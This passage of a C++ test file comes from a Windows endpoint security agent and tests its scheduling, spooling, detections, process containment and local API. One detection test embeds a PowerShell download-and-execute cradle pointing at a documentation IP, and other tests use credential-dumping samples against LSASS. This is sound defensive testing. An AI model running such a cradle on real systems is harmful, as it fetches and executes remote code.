  std::vector<int64_t> times_ GUARDED_BY(mu_);
  base::Context ctx_;
  base::CancelFunc cancel_;
};

// The period is 30 s. Each row: what happens before or during each cycle, and when the cycles
// then run (seconds after the start). Ticks falling due while a cycle runs collapse into one that
// runs at once; ticks that fell due before a cycle started are spent by it.
TEST_F(AgentTest, MainLoopKeepsAFixedPeriod) {
  using Step = LoopScript::Step;
  struct Case {
    std::string name;
    std::vector<Step> steps;  // by cycle
    std::vector<int64_t> cycles;
  };
  // Traced from a first cycle at 30. Taking 40 s, it ends at 70; the tick of 60 is overdue and
  // runs at 70, and the next is 90. Taking 100 s, it ends at 130; 60, 90 and 120 become one run at
  // 130, then 150. Set back an hour during the cycle, the clock reads -3570, and the period starts
  // over from there: -3540, -3510.
  const Case cases[] = {
      {"steady", {}, {30, 60, 90}},
      {"a cycle overruns by less than a period", {{.during_cycle = 40s}}, {30, 70, 90}},
      {"a cycle overruns by several periods", {{.during_cycle = 100s}}, {30, 130, 150}},
      {"the clock moves forward a little", {{.during_cycle = 10s}}, {30, 60, 90}},
      {"the clock is set back during a cycle", {{.during_cycle = -1h}}, {30, -3540, -3510}},
      {"the clock is set back during a wait", {{}, {.during_wait = -1h}}, {30, -3540, -3510}},
      {"a long stall during a wait", {{}, {.during_wait = 3610s}}, {30, 3670, 3690}},
      {"a stall ending on a tick", {{}, {.during_wait = 1h}}, {30, 3660, 3690}},
  };
  testing::TestGateway gw;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Each row gets a script of its own, told to stop after as many cycles as the row expects. It
    // has to be in processes_ before build, which hands it to the collector; the agent uses the
    // same object as its clock.
    auto script = std::make_shared<LoopScript>(base::Now(), c.steps, c.cycles.size());
    processes_ = script;
    auto a = build(configFor(gw.Address()), Environment{.clock = script.get()});
    EXPECT_TRUE(AgentTestPeer::mainLoop(*a, script->ctx()).ok());
    // The stall rows, traced: the second wait runs from 30 to 60 and 3610 s more, which is 3670;
    // the next tick on the grid of 30 is 3690. With 3600 s more it ends on 3660, itself a tick,
    // and that cycle uses it up, so 3690 follows instead of a second run at 3660.
    EXPECT_EQ(script->CycleTimes(), c.cycles);
  }
}

TEST_F(AgentTest, HeartbeatIsRewrittenEveryMinute) {
  testing::TestGateway gw;
  const base::Time start = base::Time(std::chrono::seconds(1767225600));  // 2026-01-01T00:00:00Z
  testing::FakeClock clock(start);
  auto a = build(configFor(gw.Address()), Environment{.clock = &clock});
  const std::filesystem::path heartbeat = config::ConfigDir() / "heartbeat";
  // A value the loop would not write, so any rewrite shows.
  testing::WriteFile(heartbeat, "1");
  base::TaskGroup task(base::Context::Background());  // cancelled and joined when it goes
  task.Go("heartbeat",
          [&](const base::Context& ctx) { return AgentTestPeer::heartbeatLoop(*a, ctx); });

  ASSERT_TRUE(clock.WaitForSleepers(1));
  clock.Advance(59s);
  // After 59 seconds the loop must still be waiting, or be waiting again. Checking the file only
  // then leaves no write half done.
  ASSERT_TRUE(clock.WaitForSleepers(1));
  EXPECT_EQ(testing::ReadFile(heartbeat), "1") << "not before a minute has passed";
  clock.Advance(1s);
  // The content is the time in whole seconds: 1767225600 plus 60, and 60 more after the next
  // minute.
  ASSERT_TRUE(testing::WaitFor([&] { return testing::ReadFile(heartbeat) == "1767225660"; }));
  ASSERT_TRUE(clock.WaitForSleepers(1));
  clock.Advance(60s);
  ASSERT_TRUE(testing::WaitFor([&] { return testing::ReadFile(heartbeat) == "1767225720"; }));
  // Read and write for the owner and nothing for anyone else; the mask leaves just the permission
  // bits to compare.
  EXPECT_EQ(std::filesystem::status(heartbeat).permissions() & std::filesystem::perms::all,
            std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
}

// Without a usable scanner the start queues a degraded-capability record before the start
// record, and the start record says so.
TEST_F(AgentTest, StartWithoutYaraQueuesTheDegradedRecord) {
  testing::TestGateway gw;
  testing::FakeClock clock(base::Now());  // no cycle runs: the records stay pending
  // The scanner is handed in already unavailable, with a reason, so the result does not depend on
  // what rules are on disk.
  auto a = build(configFor(gw.Address()),
                 Environment{.clock = &clock,
                             .scanner = yarascan::NewUnavailable(base::Error("sense regles"))});
  // Declared after the agent and the clock, so it is destroyed first and has joined Run before
  // anything Run uses goes away.
  base::TaskGroup run(base::Context::Background());
  run.Go("run", [&](const base::Context& ctx) { return a->Run(ctx); });
  auto started = [&] {
    for (const model::Log& l : AgentTestPeer::pending(*a)) {
      if (l.EventType == "agent_version") {
        return true;
      }
    }
    return false;
  };
  // The degraded record is queued before the start record: once that is there, both are.
  ASSERT_TRUE(testing::WaitFor(started));
  std::vector<model::Log> pending = AgentTestPeer::pending(*a);
  ASSERT_GE(pending.size(), 2u);
  const model::Log& degraded = pending[0];
  EXPECT_EQ(degraded.Source, "agent");
  EXPECT_EQ(degraded.EventType, "yara_disabled");
  EXPECT_EQ(degraded.EventCategory, "security");
  EXPECT_EQ(degraded.Severity, "high");
  EXPECT_EQ(degraded.Message,
            "Motor YARA desactivat en aquest endpoint: l'agent no escaneja fitxers ni memòria amb "
            "regles");
  EXPECT_EQ(degraded.IOA, "detection_capability_degraded");
  EXPECT_EQ(degraded.IOASeverity, "high");
  // The id is filled in when a record is queued, not when it is sent, so pending records already
  // carry it.
  EXPECT_EQ(degraded.AgentID, a->agentID()) << "stamped";
  EXPECT_EQ(pending[1].EventType, "agent_version");
  EXPECT_EQ(pending[1].RawData->Bool("yara_active"), false);
}

TEST_F(AgentTest, StartWithYaraQueuesNoDegradedRecord) {
  testing::TestGateway gw;
  testing::FakeClock clock(base::Now());
  // The local engine, with one rule to compile.
  testing::WriteFile(config::RulesDir() / "test.yar",
                     "rule Corvane_Test { strings: $m = { 43 52 56 } condition: $m }\n");
  // The rule file is on disk before this line, since the local engine is set up while the agent is
  // built.
  auto a = build(configFor(gw.Address()), Environment{.clock = &clock});
  base::TaskGroup run(base::Context::Background());
  run.Go("run", [&](const base::Context& ctx) { return a->Run(ctx); });
  ASSERT_TRUE(testing::WaitFor([&] { return !AgentTestPeer::pending(*a).empty(); }));
  std::vector<model::Log> pending = AgentTestPeer::pending(*a);
  // The degraded record would be queued ahead of the start record. Finding the start record in
  // first place therefore already rules it out; the loop covers anything queued later.
  ASSERT_EQ(pending[0].EventType, "agent_version");
  EXPECT_EQ(pending[0].RawData->Bool("yara_active"), true);
  for (const model::Log& l : pending) {
    EXPECT_NE(l.EventType, "yara_disabled");
  }
}

TEST_F(AgentTest, RecordsQueuedAtStopGoToTheSpool) {
  config::Config cfg;
  {
    // The gateway exists just long enough to supply a port and closes with the scope, so the agent
    // can deliver nothing before or during its stop.
    testing::TestGateway gone;
    cfg = configFor(gone.Address());
  }
  auto a = build(cfg);
  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread run([&, c = ctx] { EXPECT_TRUE(a->Run(c).ok()); });
  // The start record is queued before the first cycle, which is a period away.
  ASSERT_TRUE(testing::WaitFor([&] { return !AgentTestPeer::pending(*a).empty(); }));
  cancel();
  run.join();
  // The stop moves the queue to disk instead of dropping it: the queue is empty and one file has
  // appeared that holds the start record.
  EXPECT_TRUE(AgentTestPeer::pending(*a).empty());
  ASSERT_EQ(spoolFiles().size(), 1u);
  std::string saved = testing::ReadFile(config::SpoolDir() / spoolFiles()[0]);
  EXPECT_NE(saved.find("\"event_type\":\"agent_version\""), std::string::npos) << saved;
}

TEST_F(AgentTest, StampFillsOnlyWhatIsMissing) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  model::Log empty;
  // An all-empty record gets the agent's id, its host, the system name and the current time.
  AgentTestPeer::stamp(*a, empty);
  EXPECT_EQ(empty.AgentID, a->agentID());
  EXPECT_EQ(empty.HostName, a->hostname());
  EXPECT_EQ(empty.OS, "Windows");
  EXPECT_FALSE(base::IsZero(empty.Timestamp));

  model::Log set = record(1);
  set.AgentID = "CRV-other";
  set.HostName = "PC01";
  set.OS = "Windows 11";
  set.Timestamp = base::Time(std::chrono::seconds(1700000000));
  // Copied before stamping, so the comparison shows that the four values already set came through
  // unchanged.
  model::Log copy = set;
  AgentTestPeer::stamp(*a, set);
  EXPECT_EQ(set.AgentID, copy.AgentID);
  EXPECT_EQ(set.HostName, copy.HostName);
  EXPECT_EQ(set.OS, copy.OS);
  EXPECT_EQ(set.Timestamp, copy.Timestamp);
}

TEST_F(AgentTest, EnqueuedDetectionsBecomeAlerts) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  model::Log hit = record(1, "critical");
  hit.IOA = "ransomware";
  a->enqueue(hit);
  // Critical as well, but without an indicator: severity alone does not make an alert. Both
  // records stay queued for the gateway.
  a->enqueue(record(2, "critical"));
  auto alerts = a->alerts();
  ASSERT_EQ(alerts.size(), 1u);
  EXPECT_EQ(alerts[0].IOA, "ransomware");
  EXPECT_EQ(a->pendingCount(), 2u);
}

TEST_F(AgentTest, CriticalUsbEventIsSentAtOnceOrQueued) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  // A critical event does not wait for the next cycle but is sent within this call, so it can be
  // checked without running one.
  a->onUSBEvent({}, record(1, "critical"));
  EXPECT_EQ(gw.Entries().size(), 1u);
  EXPECT_EQ(a->pendingCount(), 0u);

  a->onUSBEvent({}, record(2, "info"));
  EXPECT_EQ(gw.Entries().size(), 1u);
  EXPECT_EQ(a->pendingCount(), 1u);

  gw.Stop();
  a->onUSBEvent({}, record(3, "critical"));
  // The two are the earlier informational record and the critical one that could not be sent. A
  // failed immediate send falls back to the queue, so the event is not lost.
  EXPECT_EQ(a->pendingCount(), 2u) << "the gateway is down: it leaves with the next cycle";
}

TEST_F(AgentTest, CollectedRecordsAreAnalysedStampedAndSent) {
  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  // A PowerShell download cradle, written as the event log renders it, a second ago.
  auto now = base::FormatRFC3339Nano(base::Now() - 1s);
  std::string xml =
      "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System>"
      "<Provider Name='Microsoft-Windows-PowerShell'/><EventID>4104</EventID><Level>5</Level>"
      "<TimeCreated SystemTime='" +
      now +
      "'/><EventRecordID>41</EventRecordID>"
      "<Channel>Microsoft-Windows-PowerShell/Operational</Channel><Computer>PC01</Computer>"
      "</System><EventData><Data Name='ScriptBlockText'>IEX (New-Object Net.WebClient)"
      ".DownloadString('http://203.0.113.5/a.ps1')</Data></EventData></Event>";
  // The record starts as bare event text. The cycle has to parse it, recognise the download in the
  // script block, fill in the agent's id and send it, and each of those stages is checked below.
  event_log_->AddNewest("Microsoft-Windows-PowerShell/Operational", {{xml}});
  AgentTestPeer::cycle(*a, {});
  auto entries = gw.Entries();
  ASSERT_EQ(entries.size(), 1u) << logs_.All();
  EXPECT_EQ(entries[0].Entry.source(), "EventLog:Microsoft-Windows-PowerShell/Operational");
  EXPECT_EQ(entries[0].Entry.agent_id(), a->agentID());
  EXPECT_EQ(entries[0].Entry.os(), "Windows");
  EXPECT_EQ(entries[0].Entry.ioa(), "powershell_abuse");
  EXPECT_EQ(a->alerts().size(), 1u);
  EXPECT_EQ(logs_.Count({"level=WARN", "msg=DETECCIÓ", "ioa=powershell_abuse"}), 1u);
}

// LSASS readers: an image validly signed under the installed code-signing roots is trusted, an
// unsigned one raises the critical indicator and says why it was not trusted.
TEST_F(AgentTest, SignedLsassReaderIsTrustedUnsignedIsNot) {
  testing::TestPKI pki(dir_.path());
  testing::Identity root = pki.Root({.common_name = "Agent Test Root"});
  testing::Identity signer = pki.Issue(root, {.common_name = "Agent Test Signer"});
  std::filesystem::create_directories(config::CertsDir());
  // The trusted roots go into the certificate folder before the agent is built, as they would be
  // on an installed machine. The folder is created first, because copy_file does not create one.
  std::filesystem::copy_file(pki.Bundle("roots.pem", {&root}),
                             config::CertsDir() / "codesign-roots.pem");
  const std::filesystem::path unsigned_tool = dir_ / "tools" / "dump.exe";
  const std::filesystem::path signed_tool = dir_ / "tools" / "backup.exe";
  testing::WriteFile(unsigned_tool, testing::BuildPE());
  // The signed tool is made from the unsigned one, so the two differ in the signature and the name
  // and the verdict rests on the signature.
  ASSERT_TRUE(testing::SignPE(unsigned_tool, signed_tool, {.Signer = &signer}).ok());

  testing::TestGateway gw;
  auto a = build(configFor(gw.Address()));
  // Puts a real file in place of the sample's image, because the agent checks the signature of
  // what it finds at that path.
  auto reader = [](const std::filesystem::path& image, uint64_t rec) {
    std::string xml = testing::SampleEvent(
        testing::Sample::kSysmon10, rec, base::FormatRFC3339Nano(base::Now() - 1s));
    return testing::internal::replaceAll(
        xml, "C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe", image.string());
  };
  event_log_->AddNewest("Microsoft-Windows-Sysmon/Operational",
                        {{reader(unsigned_tool, 11)}, {reader(signed_tool, 10)}});
  AgentTestPeer::cycle(*a, {});

  auto entries = gw.Entries();
  ASSERT_EQ(entries.size(), 2u) << logs_.All();
  // Both reads reach the gateway, but exactly one carries the credential indicator. Its text has
  // to name the unsigned tool, so a mix-up of the two files would not pass.
  int critical = 0;
  for (const auto& e : entries) {
    if (e.Entry.ioa() == "credential_access") {
      critical++;
      EXPECT_EQ(e.Entry.ioa_severity(), "critical");
      std::string ioas;
      for (const std::string& j : e.Entry.ioas_json()) {
        ioas += j;
      }
      EXPECT_NE(ioas.find(unsigned_tool.string()), std::string::npos) << ioas;
    }
  }
  EXPECT_EQ(critical, 1);
  EXPECT_EQ(logs_.Count({"confiança LSASS: origen NO fiable",
                         unsigned_tool.string(),
                         "signat=false",
                         "detall=\"sense signatura digital\""}),
            1u);
  // The trusted reader leaves no line in the log; only the refusal is explained there.
  EXPECT_EQ(logs_.Count({"confiança LSASS", signed_tool.string()}), 0u);
}

TEST_F(AgentTest, ShutdownWithTheGatewayDownIsSpooledOnceAndDeliveredLater) {
  config::Config cfg;
  {
    testing::TestGateway gone;
    cfg = configFor(gone.Address());
  }  // nothing listens on that port any more
  // The agent's own process, as the process list shows it.
  procs_ = std::make_shared<platform::fake::Processes>();
  // The agent finds its own process by this PID and takes the account name for the shutdown report
  // from it, which is where corvane-svc below comes from.
  procs_->SetSelfPID(4100);
  procs_->Add({.Info = {.PID = 4100, .Name = "corvane"}, .User = std::string("corvane-svc")});
  std::vector<int> exits;
  {
    // Stands in for ending the process: the code is noted and the call returns, so the test can
    // look at what was left behind. `exits` is declared outside the scope because the callback
    // writes to it.
    auto a = build(cfg, Environment{.exit = [&](int code) { exits.push_back(code); }});
    a->requestShutdown();
  }
  EXPECT_EQ(exits, std::vector<int>{0}) << "no service to stop: the process ends with 0";
  EXPECT_EQ(
      logs_.Count({"level=WARN", "msg=\"aturada completa de Corvane demanada per l'usuari\""}), 1u);
  EXPECT_EQ(logs_.Count({"level=WARN",
                         "msg=APAGADA",
                         "motiu=\"aturada demanada des de la safata o l'API local\""}),
            1u);
  EXPECT_EQ(logs_.Count({"msg=\"l'esdeveniment d'apagada no s'ha pogut enviar; desat al spool\""}),
            1u);
  EXPECT_EQ(logs_.Count({"msg=\"no s'ha pogut aturar via el SCM; sortint amb codi 0\""}), 1u);
  std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
  EXPECT_NE(det.find("APAGADA    Corvane s'atura: aturada demanada des de la safata o l'API local "
                     "(usuari corvane-svc, versió "),
            std::string::npos)
      << det;
  // The report of the stop is on disk once. A second file would mean a second delivery later.
  ASSERT_EQ(spoolFiles().size(), 1u);

  // The gateway is back: the next start delivers the record exactly once.
  testing::TestGateway gw;
  // The first agent is gone, so this is a new start on the same folder. Its first cycle drains the
  // spool, and the report arrives with the PID and user of the agent that wrote it.
  auto again = build(configFor(gw.Address()));
  AgentTestPeer::cycle(*again, {});
  auto entries = gw.Entries();
  ASSERT_EQ(entries.size(), 1u);
  EXPECT_EQ(entries[0].Entry.event_type(), "agent_shutdown");
  EXPECT_EQ(entries[0].Entry.ioa(), "agent_shutdown");
  auto raw = nlohmann::json::parse(entries[0].Entry.raw_data_json());
  EXPECT_EQ(raw["reason"], "aturada demanada des de la safata o l'API local");
  EXPECT_EQ(raw["pid"], 4100);
  EXPECT_EQ(raw["user"], "corvane-svc");
  EXPECT_EQ(entries[0].Entry.user_name(), "corvane-svc");
  EXPECT_TRUE(spoolFiles().empty());
}

TEST_F(AgentTest, ShutdownStopsTheServiceWhenThereIsOne) {
  testing::TestGateway gw;
  platform::fake::FakeServiceManager::Service svc;
  svc.state = platform::ServiceState::kRunning;
  // With a service of this name registered, the request goes to the service manager. The fake
  // marks it stopped, and no exit code is recorded.
  scm_.Put("Corvane", svc);
  std::vector<int> exits;
  auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) { exits.push_back(c); }});
  a->requestShutdown();
  EXPECT_TRUE(exits.empty()) << "the service stop ends the agent";
  EXPECT_EQ(scm_.Get("Corvane")->state, platform::ServiceState::kStopped);
  ASSERT_EQ(gw.Entries().size(), 1u) << "the report went straight to the gateway";
  EXPECT_TRUE(spoolFiles().empty());
}

TEST_F(AgentTest, RestartRequestEndsWithExitCodeOne) {
  testing::TestGateway gw;
  std::vector<int> exits;
  auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) { exits.push_back(c); }});
  a->requestRestart();
  // A restart ends the process with 1 and a requested shutdown with 0, so whatever started the
  // agent can tell the two apart.
  EXPECT_EQ(exits, std::vector<int>{1});
  EXPECT_EQ(
      logs_.Count({"level=INFO", "msg=\"l'agent es reinicia per aplicar la configuració nova\""}),
      1u);
}

// ---------------------------------------------------------------------------------------------
// Containment and the local API.

constexpr std::string_view kLsassReason =
    "accés de lectura a la memòria de LSASS des d'un origen no fiable (T1003.001)";

// The Sysmon sample's reader: C:\Users\jdoe\AppData\Local\Temp\upd.exe, PID 7216, unsigned.
platform::fake::Processes::Process lsassReader() {
  // The PID and the path repeat those in the sample event, so the process list agrees with what
  // the event says about the reader.
  return {.Info = {.PID = 7216, .Name = "upd.exe"},
          .Exe = std::string("C:\\Users\\jdoe\\AppData\\Local\\Temp\\upd.exe")};
}

TEST_F(AgentTest, AutonomousContainmentKillsAnUntrustedLsassReader) {
  procs_ = std::make_shared<platform::fake::Processes>();
  // The process list is set before build, which gives it to the agent as the list it kills
  // through.
  procs_->Add(lsassReader());
  testing::TestGateway gw;
  config::Config cfg = configFor(gw.Address());
  cfg.AutonomousContainment = true;
  auto a = build(cfg);
  event_log_->AddNewest(
      "Microsoft-Windows-Sysmon/Operational",
      {{testing::SampleEvent(
          testing::Sample::kSysmon10, 31, base::FormatRFC3339Nano(base::Now() - 1s))}});
  AgentTestPeer::cycle(*a, {});

  // One cycle covers the whole path: the event is collected, analysed as an untrusted read, and
  // the process ended, all before cycle returns.
  EXPECT_EQ(procs_->Terminated(), std::vector<int32_t>{7216});
  const std::string killing = "matant PID 7216 (upd.exe) — motiu: " + std::string(kLsassReason) +
                              " [regla: credential_access_autonomous]";
  const std::string killed = "PID 7216 (upd.exe) mort correctament";
  // Closed before its file is read, so the entries are complete by then. Other containment entries
  // are allowed, since the check asks for these two among them.
  detlog::Global().Close();
  EXPECT_THAT(testing::TextLogEntries(config::LogDir() / "DETECCIONS_host_test.txt", "CONTENCIO"),
              ::testing::IsSupersetOf({killing, killed}));
  EXPECT_EQ(logs_.Count({"level=WARN", "msg=contenció", killed}), 1u);

  // An alert for the status and the tray; no record for the gateway.
  bool alerted = false;
  for (const Alert& al : a->alerts()) {
    if (al.IOA == "process_contained") {
      alerted = true;
      EXPECT_EQ(al.Severity, "critical");
      EXPECT_EQ(al.Source, "containment");
      EXPECT_EQ(al.Message, killed);
    }
  }
  EXPECT_TRUE(alerted);
  EXPECT_NE(a->statusJSON().find(killed), std::string::npos) << a->statusJSON();
  bool detection_sent = false;
  for (const auto& e : gw.Entries()) {
    EXPECT_NE(e.Entry.event_type(), "process_contained");
    detection_sent = detection_sent || e.Entry.ioa() == "credential_access";
  }
  EXPECT_TRUE(detection_sent) << "the detection itself still goes to the gateway";
}

TEST_F(AgentTest, AutonomousContainmentSwitchedOffDoesNothing) {
  procs_ = std::make_shared<platform::fake::Processes>();
  procs_->Add(lsassReader());
  testing::TestGateway gw;
  // Same event and same process as in the test above, with the switch left at its default. The
  // difference in outcome is due to the switch.
  auto a = build(configFor(gw.Address()));
  event_log_->AddNewest(
      "Microsoft-Windows-Sysmon/Operational",
      {{testing::SampleEvent(
          testing::Sample::kSysmon10, 32, base::FormatRFC3339Nano(base::Now() - 1s))}});
  AgentTestPeer::cycle(*a, {});
  EXPECT_TRUE(procs_->Terminated().empty());
  EXPECT_EQ(logs_.Count({"msg=contenció"}), 0u);
  EXPECT_EQ(a->statusJSON().find("process_contained"), std::string::npos);
}

// Which records the autonomous rule acts on, and what it reads from them.
TEST_F(AgentTest, AutonomousRuleNeedsACriticalCredentialReadWithPIDAndImage) {
  procs_ = std::make_shared<platform::fake::Processes>();
  testing::TestGateway gw;
  config::Config cfg = configFor(gw.Address());
  cfg.AutonomousContainment = true;
  auto a = build(cfg);
  struct Case {
    std::string name;
    std::string ioa_type;
    std::string ioa_severity;
    // No value means the record has no raw data at all, which is a different case from raw data
    // without a PID.
    std::optional<std::vector<std::pair<std::string, std::string>>> raw;
    bool killed;
    bool warned;
  };
  const std::string image = "C:\\Users\\user1\\Downloads\\dump.exe";
  // The rule stays silent when a record is not its business: a lower severity, another indicator
  // or no raw data. It warns when the record is a critical credential read with raw data but no
  // usable PID and image. A script block has neither, "0x10" is not decimal, and 4294967296 is
  // 2^32, one more than 32 bits can hold. Spaces around a PID are accepted.
  const Case cases[] = {
      {"critical read",
       "credential_access",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", "4242"},
                                                        {"sourceimage", image}},
       true,
       false},
      {"pid with spaces",
       "credential_access",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", " 4243 "},
                                                        {"sourceimage", image}},
       true,
       false},
      {"high only",
       "credential_access",
       "high",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", "4244"},
                                                        {"sourceimage", image}},
       false,
       false},
      {"another indicator",
       "process_injection",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", "4245"},
                                                        {"sourceimage", image}},
       false,
       false},
      {"no raw data", "credential_access", "critical", std::nullopt, false, false},
      {"script block",
       "credential_access",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"scriptblocktext", "sekurlsa"}},
       false,
       true},
      {"pid not a number",
       "credential_access",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", "0x10"},
                                                        {"sourceimage", image}},
       false,
       true},
      {"pid beyond 32 bits",
       "credential_access",
       "critical",
       std::vector<std::pair<std::string, std::string>>{{"sourceprocessid", "4294967296"},
                                                        {"sourceimage", image}},
       false,
       true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // All four processes are put in the list for each row, so a kill in an earlier row cannot
    // decide a later one.
    for (int32_t pid : {4242, 4243, 4244, 4245}) {
      procs_->Add({.Info = {.PID = pid, .Name = "dump.exe"}, .Exe = image});
    }
    // The record itself is "high" in all rows while the indicator's severity varies, so it is the
    // indicator's severity that the rule reads.
    model::Log r = model::New(base::Now(), "EventLog:x", "process_access", "security", "high", "m");
    r.IOAs.push_back(model::IOA{.Type = c.ioa_type, .Severity = c.ioa_severity});
    if (c.raw) {
      model::RawData& raw = model::EnsureRawData(r);
      for (const auto& [k, v] : *c.raw) {
        raw.Set(k, v);
      }
    }
    // Terminated() grows over the whole test, so a row looks at the difference. The log is cleared
    // for the same reason.
    size_t before = procs_->Terminated().size();
    logs_.Clear();
    AgentTestPeer::evaluateAutonomousContainment(*a, r);
    EXPECT_EQ(procs_->Terminated().size() - before, c.killed ? 1u : 0u);
    EXPECT_EQ(logs_.Count({"level=WARN",
                           "msg=\"contenció autònoma: detecció crítica de LSASS sense PID/imatge "
                           "vàlids; no s'actua\""}),
              c.warned ? 1u : 0u);
  }
}

// The API runs in the agent's task group with the agent's callbacks: the status, the manual
// kill through the shared engine, and a configuration change that ends the run for a restart.
TEST_F(AgentTest, LocalAPIServesTheAgent) {
  testing::TestGateway gw;
  // The exit callback is called from one of the agent's threads while the test reads the vector,
  // so both sides take the lock.
  base::Mutex mu;
  std::vector<int> exits;
  auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) {
                   base::MutexLock l(mu);
                   exits.push_back(c);
                 }});
  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread run([&, c = ctx] { EXPECT_TRUE(a->Run(c).ok()); });
  int port = AgentTestPeer::apiPort(*a);
  ASSERT_GT(port, 0) << logs_.All();
  const std::string key = localKey();
  auto api = apiClient(port);
  testing::HTTPSClient& client = *api;

  // The health check answers without a key; the calls below pass one.
  EXPECT_EQ(client.Get("/health").Status, 200);
  testing::HTTPSResponse status = client.Get("/status", key);
  EXPECT_EQ(status.Status, 200);
  auto st = nlohmann::json::parse(status.Body);
  EXPECT_EQ(st["agent_id"], a->agentID());
  EXPECT_EQ(st["autonomous_containment"], false);

  testing::HTTPSResponse kill =
      client.Post("/containment/kill", R"({"pid": 4242, "image": "C:\\x\\dump.exe"})", key);
  // The request is well-formed and authorised but refused because containment is off. The manual
  // kill obeys the same switch as the autonomous rule, as the detail says.
  EXPECT_EQ(kill.Status, 422);
  EXPECT_EQ(nlohmann::json::parse(kill.Body)["detail"],
            "contenció autònoma desactivada (autonomous_containment=false)");

  // The new mode is written to the settings file before the answer, so it can be read at once. The
  // restart follows separately, hence the wait for the exit code.
  testing::HTTPSResponse mode = client.Post("/yara/mode", R"({"mode": "off"})", key);
  EXPECT_EQ(mode.Status, 200);
  EXPECT_EQ(nlohmann::json::parse(testing::ReadFile(config::Path()))["yara_mode"], "off");
  ASSERT_TRUE(testing::WaitFor([&] {
    base::MutexLock l(mu);
    return !exits.empty();
  }));
  {
    base::MutexLock l(mu);
    // The callback does not really end the process, so Run is still going and has to be cancelled
    // below.
    EXPECT_EQ(exits, std::vector<int>{1});
  }
  cancel();
  run.join();
}

TEST_F(AgentTest, ATakenAPIPortEndsTheRun) {
  testing::TestGateway gw;
  int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  // Port 0 lets the system choose a free port; getsockname then tells which. The socket keeps
  // listening so that the agent cannot have it.
  ASSERT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
  ASSERT_EQ(::listen(fd, 1), 0);
  socklen_t len = sizeof addr;
  ::getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
  const int port = ntohs(addr.sin_port);

  config::Config cfg = configFor(gw.Address());
  cfg.APIPort = port;
  auto a = build(cfg);
  // The context is not cancelled by anyone, so Run returning at all shows that the failed API
  // ended it. The other tasks stop too, as the last log line confirms.
  base::Error err = a->Run(base::Context::Background());
  ::close(fd);
  EXPECT_EQ(err.Message(),
            "escoltant a 127.0.0.1:" + std::to_string(port) +
                ": l'adreça no està disponible o el port ja és en ús");
  EXPECT_EQ(logs_.Count({"msg=\"Corvane aturat\""}), 1u);
}

// The rules archive and the Sysmon download on a loopback HTTPS server; the download of Sysmon
// is refused.
TEST_F(AgentTest, RulesUpdaterAndSysmonCheckRunWithTheAgent) {
  testing::TestGateway gw;
  // Before the server, which is then stopped before the archive it serves goes.
  const std::string archive = testing::BuildZip(
      {{.name = "repo-master/yara/apt.yar", .data = "rule apt { condition: false }\n"}});
  std::filesystem::create_directories(dir_ / "pki");
  testing::HTTPSServer web(dir_ / "pki");
  web.http().Get("/rules.zip", [&](const httplib::Request&, httplib::Response& res) {
    res.set_content(archive, "application/zip");
  });
  web.http().Get("/Sysmon64.exe",
                 [](const httplib::Request&, httplib::Response& res) { res.status = 404; });
  ASSERT_FALSE(web.Start());
  // Gives the local engine a rule of its own. Without any rule there is no engine, and then no
  // updater is created either.
  testing::WriteFile(config::RulesDir() / "own.yar", "rule own { condition: false }\n");
  testing::WriteFile(config::InstallDir() / "deploy" / "sysmon-corvane.xml", "<Sysmon/>");
  config::Config cfg = configFor(gw.Address());
  cfg.RulesUpdateEnabled = true;
  cfg.RulesUpdateURL = web.URL("/rules.zip");
  cfg.SysmonDeploy = true;
  cfg.SysmonURL = web.URL("/Sysmon64.exe");
  cfg.DownloadCAFile = web.CAFile().string();
  testing::FakeClock clock(base::Now());
  platform::fake::FakeCommandRunner runner;
  // The clock is moved by the test, so the update's schedule passes quickly. The runner records
  // commands, which allows the check that a failed download ran none.
  auto a = build(cfg, Environment{.clock = &clock, .commands = &runner});
  ASSERT_NE(a->rulesUpdater(), nullptr);
  ASSERT_TRUE(a->deploysSysmon());

  auto [ctx, cancel] = base::WithCancel(base::Context::Background());
  std::jthread run([&, c = ctx] { EXPECT_TRUE(a->Run(c).ok()); });

  // The Sysmon check starts at once and fails on its own, reported but not fatal.
  ASSERT_TRUE(testing::WaitFor([&] {
    return logs_.Count({"level=WARN",
                        "msg=\"desplegament de Sysmon fallit\"",
                        "err=\"resposta 404 Not Found\""}) == 1;
  })) << logs_.All();
  EXPECT_EQ(logs_.Count({"component=sysmon", "msg=\"desplegant Sysmon\""}), 1u);
  // The failed download ends the deployment before any command. The run goes on, as the rules
  // update below shows.
  EXPECT_TRUE(runner.Commands().empty());
  std::vector<std::string> sysmon_lines =
      testing::TextLogEntries(config::LogDir() / "DETECCIONS_host_test.txt", "SYSMON");
  EXPECT_EQ(sysmon_lines,
            (std::vector<std::string>{"instal·lant Sysmon (descàrrega des de Microsoft)",
                                      "descàrrega fallida: resposta 404 Not Found"}));
  EXPECT_EQ(a->sysmonStatus(), sysmondeploy::Status{});

  // The first rules update comes 15 s after the start.
  ASSERT_TRUE(testing::WaitFor([&] {
